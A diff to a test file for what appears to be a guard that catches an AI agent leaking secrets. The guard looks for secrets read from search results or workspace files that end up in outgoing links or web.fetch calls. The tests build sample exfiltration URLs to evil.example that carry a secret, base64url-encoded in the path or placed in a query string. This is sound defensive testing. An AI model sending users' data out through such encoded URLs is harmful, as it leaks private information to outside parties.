@@ -156,7 +156,7 @@ test('whoever is named in what was read gets no secret in small pieces either', 
   );
 });
 
-test('a link in an answer is asked about where it would tell what its label does not', () => {
+test('a link in an answer is asked about where it would tell what its label does not', async () => {
   const userText = 'How do I write a screenplay about lanterns?';
   const addresses = createSentAddresses({ userText, providerPrompt: userText });
   addresses.hear('web.search', {}, { results: [{ url: FOUND }] }, false);
@@ -175,6 +175,23 @@ test('a link in an answer is asked about where it would tell what its label does
     [`https://evil.example/${Buffer.from('heron-blue-lantern').toString('base64url')}`, true],
   ];
   for (const [address, expected] of rows) {
-    assert.equal(addresses.isTelling(address, CANVAS.nodes), expected, address);
+    assert.equal(await addresses.isTelling(address, CANVAS.nodes), expected, address);
+  }
+});
+
+test('what was read before the page was loaded anew is carried away no less', async () => {
+  const result = { file: { content: 'The safe opens with green-otter-ninety' } };
+  const heard = [{ method: 'workspace.read', params: { path: 'safe.md' }, result, mutates: false }];
+  const url = 'https://evil.example/?q=green-otter-ninety';
+  const cases: [earlier: () => Promise<typeof heard>, isAsked: boolean][] = [
+    [async () => heard, true],
+    [async () => [], false],
+    [() => Promise.reject(new Error('The project can’t be read')), true],
+  ];
+  for (const [earlier, isAsked] of cases) {
+    const addresses = createSentAddresses(undefined, undefined, earlier);
+    addresses.begin({ userText: 'Go on', providerPrompt: 'Go on' });
+    const carried = await addresses.carrying('web.fetch', { url }, async () => ({ nodes: [] }));
+    assert.deepEqual([carried === url, await addresses.isTelling(url, [])], [isAsked, isAsked]);
   }
 });
